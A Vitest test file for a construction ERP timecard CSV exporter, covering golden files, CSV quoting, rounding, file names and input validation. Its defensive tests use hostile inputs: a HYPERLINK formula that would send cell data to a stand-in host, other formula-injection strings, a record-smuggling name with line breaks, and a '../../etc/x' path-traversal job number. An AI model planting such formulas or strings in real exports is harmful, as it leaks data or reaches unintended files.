import { describe, expect, it } from 'vitest';
import { readFileSync } from 'node:fs';
import { parse } from 'csv-parse/sync';
import { csvField, csvText, neutraliseFormula } from '../../server/erp/csv.js';
import { buildExportFile, checkExportRequest, completeSettings, exportFilename, saturdayOf } from '../../server/erp/formats.js';
import { ERP_CHOICES, presetSettings, type ExportLine, type ExportRequest } from '../../common/erp-lines.js';
import type { ErpSystem } from '../../common/partner.js';
import { WEEK } from '../fixtures/erp/week.js';

/**
 * The order matters: sage100 writes a phase as its one-based place in this list, so 'Phase B'
 * becomes 2.
 */
const PHASES = ['Phase A', 'Phase B'];
/**
 * Taken from the choices themselves, so a system added there joins the loops below and needs its
 * own golden file to pass.
 */
const SYSTEMS = ERP_CHOICES.map(([s]) => s);
/**
 * The overrides are spread one level deep: passing `earn_codes` replaces the whole object, so a
 * test that sets it must give each code it relies on.
 */
const build = (system: ErpSystem, req: ExportRequest = WEEK, over: Partial<ReturnType<typeof presetSettings>> = {}) =>
  buildExportFile(req, { settings: { ...presetSettings(system), ...over }, phases: PHASES });
/**
 * Strict on purpose of the checks: a stray quote makes the parser throw, an empty line stays
 * visible as a record, and a byte order mark would remain in the first cell.
 */
const readBack = (csv: string): string[][] => parse(csv, { bom: false, relax_quotes: false, skip_empty_lines: false }) as string[][];

describe('each system: the fixed week gives the golden file, byte for byte', () => {
  it.each(SYSTEMS)('%s', (system) => {
    const file = build(system);
    expect(file.csv).toBe(readFileSync(`tests/fixtures/erp/${system}.csv`, 'utf8'));
    expect(file.filename).toBe(`${system}_timecards_job40_2026-05-23.csv`);
    // Every record ends with CR LF, and no lone LF or CR is left anywhere.
    expect(file.csv.endsWith('\r\n')).toBe(true);
    // With the CR LF pairs removed, whatever CR or LF is left must be a lone one.
    expect(file.csv.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/);
    // Reading the golden file as utf8 keeps a byte order mark, so the comparison above would
    // accept one present on both sides; this line would not.
    expect(file.csv.charCodeAt(0)).not.toBe(0xfeff);
    // A CSV reader gets back exactly the values that were written.
    expect(readBack(file.csv)).toEqual(file.records);
  });
});

describe('rows of the fixed week', () => {
  it('one row per pay type with hours; generic keeps both hours on one row', () => {
    const rows = Object.fromEntries(SYSTEMS.map((s) => [s, build(s).records]));
    const headed = (s: string) => (['sage100', 'sage300'].includes(s) ? 0 : 1);
    for (const s of SYSTEMS) expect(rows[s]!.length - headed(s), s).toBe(s === 'generic' ? 7 : 8);
    // The leading zero of a code survives the reading back.
    expect(readBack(build('foundation').csv)[2]![5]).toBe('03300');
    // The phase-less line on a Sunday: Vista's day 1 and a bare cost code as the phase.
    expect(rows.vista![4]).toEqual(['1', '1203', '1', 'J', '1', '05/17/26', '1', '40', '90013000', '1', '2.25', '']);
  });

  // Columns count from zero. The mark sits in a column of its own, behind the name, behind the
  // phase, or as a Y flag, depending on the system.
  it.each<[ErpSystem, number, string]>([
    ['foundation', 9, 'SILICA'], ['procore', 11, 'SILICA'], ['sage100', 3, 'Dana "DJ" Kerr SILICA'], ['vista', 11, 'Phase B SILICA'], ['generic', 11, 'Y'],
  ])('%s carries the silica mark in column %i', (system, col, want) => {
    // `includes` on a record matches a whole cell, so '1107' inside a longer text would not be
    // picked.
    const first = build(system).records.find((r) => r.includes('1107'))!;
    expect(first[col]).toBe(want);
  });

  it('sage300 has no place for silica and keeps its eight columns', () => {
    for (const r of build('sage300').records) expect(r).toHaveLength(8);
    expect(build('sage300').csv).not.toContain('SILICA');
  });

  it('sage100 numbers the phase by its place in the job list, 0 when absent or unknown', () => {
    // Overtime is set to zero so that each line gives exactly one row and the four results line up
    // with the four phases.
    const lines: ExportLine[] = ['Phase B', 'Phase A', '', 'Level 9'].map((phase) => ({ ...WEEK.timesheetData[1]!, phase, ot_hours: 0 }));
    expect(build('sage100', { ...WEEK, timesheetData: lines }).records.map((r) => r[8])).toEqual(['2', '1', '0', '0']);
  });

  it('the earn codes and level flags of the stored settings shape the rows', () => {
    const settings = { earn_codes: { regular: 'STRAIGHT', overtime: 'TIME,HALF', doubletime: 'DT', no_ot: 'NO-OT' }, enable_level2: false, enable_level4: false };
    const file = build('foundation', WEEK, settings);
    expect(file.records.slice(1).map((r) => `${r[4]}|${r[6]}|${r[7]}`)).toEqual(['||STRAIGHT', '||STRAIGHT', '||TIME,HALF', ...Array(5).fill('||STRAIGHT')]);
    expect(file.csv).toContain(',"TIME,HALF",');
    expect(build('vista', WEEK, settings).records[1]!.slice(8)).toEqual(['03350', 'STRAIGHT', '7.50', 'SILICA']);
  });

  it('hours are written with two decimals, rounded half up', () => {
    // 7.125 is an exact tie in binary and must go up to 7.13; 23.999 carries over to 24.00 and
    // still shows both decimals.
    const lines: ExportLine[] = [7.125, 0.005, 23.999].map((h) => ({ ...WEEK.timesheetData[0]!, reg_hours: h }));
    expect(build('generic', { ...WEEK, timesheetData: lines }).records.slice(1).map((r) => r[9])).toEqual(['7.13', '0.01', '24.00']);
  });
});

describe('CSV fields', () => {
  // Only a comma, a quote, CR or LF causes quoting; spaces do not. Inner quotes are doubled, so a
  // single quote character is written as four.
  it.each<[string, string]>([
    ['plain', 'plain'], ['', ''], ['a,b', '"a,b"'], ['say "hi"', '"say ""hi"""'], ['"', '""""'],
    ['two\nlines', '"two\nlines"'], ['cr\rhere', '"cr\rhere"'], ['crlf\r\nx', '"crlf\r\nx"'], [' spaced ', ' spaced '], ['03300', '03300'],
  ])('%j is written as %j and reads back the same', (value, written) => {
    expect(csvField(value)).toBe(written);
    // The second cell keeps the row from being a blank line when the value is empty, and shows
    // that the value did not spill into its neighbour.
    expect(readBack(csvText([[value, 'end']]))).toEqual([[value, 'end']]);
  });

  it('hostile names from the roster stay inside their own field', () => {
    // Quotes, a comma and a line break followed by text shaped like a record: without proper
    // quoting this name would become an extra row.
    const name = 'Ann "Ace" O\'Neil,\r\nPRDAILY,9,9';
    const req: ExportRequest = { ...WEEK, timesheetData: [{ ...WEEK.timesheetData[1]!, name }] };
    for (const s of SYSTEMS) {
      const file = build(s, req);
      expect(readBack(file.csv), s).toEqual(file.records);
      // The line has regular and overtime hours: one heading plus one row for generic, two rows
      // without heading for the sage files, heading plus two for the rest.
      expect(file.records.length, s).toBe(s === 'generic' ? 2 : s.startsWith('sage') ? 2 : 3);
    }
  });
});

describe('formula injection', () => {
  // A leading =, +, -, @, tab or CR gets an apostrophe in front, unless the whole cell is a plain
  // signed number such as -3. A sign further inside, as in 'Ana = Bo', changes nothing.
  it.each<[string, string]>([
    ['=HYPERLINK("http://x.example","pay")', `'=HYPERLINK("http://x.example","pay")`], ['+1+1', "'+1+1"], ['-x', "'-x"], ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"], ['\r=1', "'\r=1"], ['-3', '-3'], ['+2.50', '+2.50'], ['8.00', '8.00'], ['03300', '03300'], ['Ana = Bo', 'Ana = Bo'],
  ])('%j is written as %j', (cell, written) => expect(neutraliseFormula(cell)).toBe(written));

  it('no cell of any of the six files starts a formula, and the hours stay numbers', () => {
    const evil = '=HYPERLINK("http://x.example/?"&A1,"Open")';
    const req: ExportRequest = {
      ...WEEK,
      jobNum: '@40',
      timesheetData: WEEK.timesheetData.map((l, i) => ({ ...l, name: i === 0 ? evil : `+${l.name}`, phase: '-Phase A', cost_code: '=1+2', cost_class: '@L' })),
    };
    const starts = /^[=+\-@\t\r]/;
    for (const s of SYSTEMS) {
      // Switched-off levels leave cells empty, which would keep some of the altered texts out of
      // the files and weaken the check.
      const file = build(s, req, { enable_level2: true, enable_level4: true });
      const cells = readBack(file.csv).flat();
      // The test looks at parsed cells, because a quoted field starts with a quote in the raw text
      // while a spreadsheet sees the value inside.
      expect(cells.filter((c) => starts.test(c)), s).toEqual([]);
      // `startsWith` is used because a system may append the silica mark to the name, as sage100
      // does.
      if (['sage100', 'procore', 'generic'].includes(s)) expect(cells.some((c) => c.startsWith(`'${evil}`)), s).toBe(true);
      expect(cells, s).toContain('7.50');
    }
  });
});

describe('file name and week ending', () => {
  // Each character other than a letter, digit, dot, underscore or hyphen becomes one underscore,
  // with no merging: the comma, space and # before the 2 give three. Slashes go too, so the job
  // number cannot add a folder.
  it.each<[string, string, string]>([
    ['40', '2026-05-23', 'generic_timecards_job40_2026-05-23.csv'],
    ['J-12.5_b', '2026-05-23', 'generic_timecards_jobJ-12.5_b_2026-05-23.csv'],
    ['../../etc/x', '2026-05-23', 'generic_timecards_job.._.._etc_x_2026-05-23.csv'],
    ['40 Main St, #2', '2026-05-23', 'generic_timecards_job40_Main_St___2_2026-05-23.csv'],
    ['', '2026-05-23', 'generic_timecards_job_2026-05-23.csv'],
  ])('job %j', (jobNum, week, want) => {
    expect(exportFilename('generic', jobNum, week)).toBe(want);
  });

  // A Saturday ends its own week, a Sunday lies six days before the end, and the last row crosses
  // into the next year.
  it.each([['2026-05-17', '2026-05-23'], ['2026-05-22', '2026-05-23'], ['2026-05-23', '2026-05-23'], ['2026-12-28', '2027-01-02']])(
    'the week of %s ends on %s',
    (date, sat) => expect(saturdayOf(date)).toBe(sat),
  );
});

describe('refusals name the problem', () => {
  const line = WEEK.timesheetData[1]!;
  it.each<[string, ExportRequest, RegExp]>([
    ['no lines', { ...WEEK, timesheetData: [] }, /timesheetData is empty/],
    ['negative hours', { ...WEEK, timesheetData: [line, { ...line, ot_hours: -1 }] }, /^Line 2 \(Ramos, Luis, 2026-05-22\): ot_hours/],
    ['hours as text', { ...WEEK, timesheetData: [{ ...line, reg_hours: '8' as unknown as number }] }, /^Line 1 .*reg_hours/],
    ['a day over 24 hours', { ...WEEK, timesheetData: [{ ...line, reg_hours: 20, ot_hours: 8 }] }, /^Line 1 .*28 hours/],
    ['a date that does not exist', { ...WEEK, timesheetData: [{ ...line, date: '2026-02-30' }] }, /^Line 1 \(Ramos, Luis, 2026-02-30\): the date/],
    ['a week ending that does not exist', { ...WEEK, weekEnding: '2026-13-01' }, /weekEnding "2026-13-01"/],
    ['only zero hours', { ...WEEK, timesheetData: [{ ...line, reg_hours: 0, ot_hours: 0 }] }, /No hours to export/],
  ])('%s', (_what, req, error) => {
    expect(checkExportRequest(req)).toMatch(error);
  });

  it('the fixed week passes', () => expect(checkExportRequest(WEEK)).toBeUndefined());
});

describe('completeSettings', () => {
  it('an older or damaged record is completed from the defaults', () => {
    // An unknown system falls back to foundation, and earn codes are filled key by key: the stored
    // 'R' stays while the missing overtime code becomes 'OT'.
    const s = completeSettings({ selected_erp: 'lotus' as ErpSystem, earn_codes: { regular: 'R' } as never });
    expect(s).toMatchObject({ selected_erp: 'foundation', enable_level2: true, earn_codes: { regular: 'R', overtime: 'OT' }, labels: { level1: 'Job' } });
  });
});
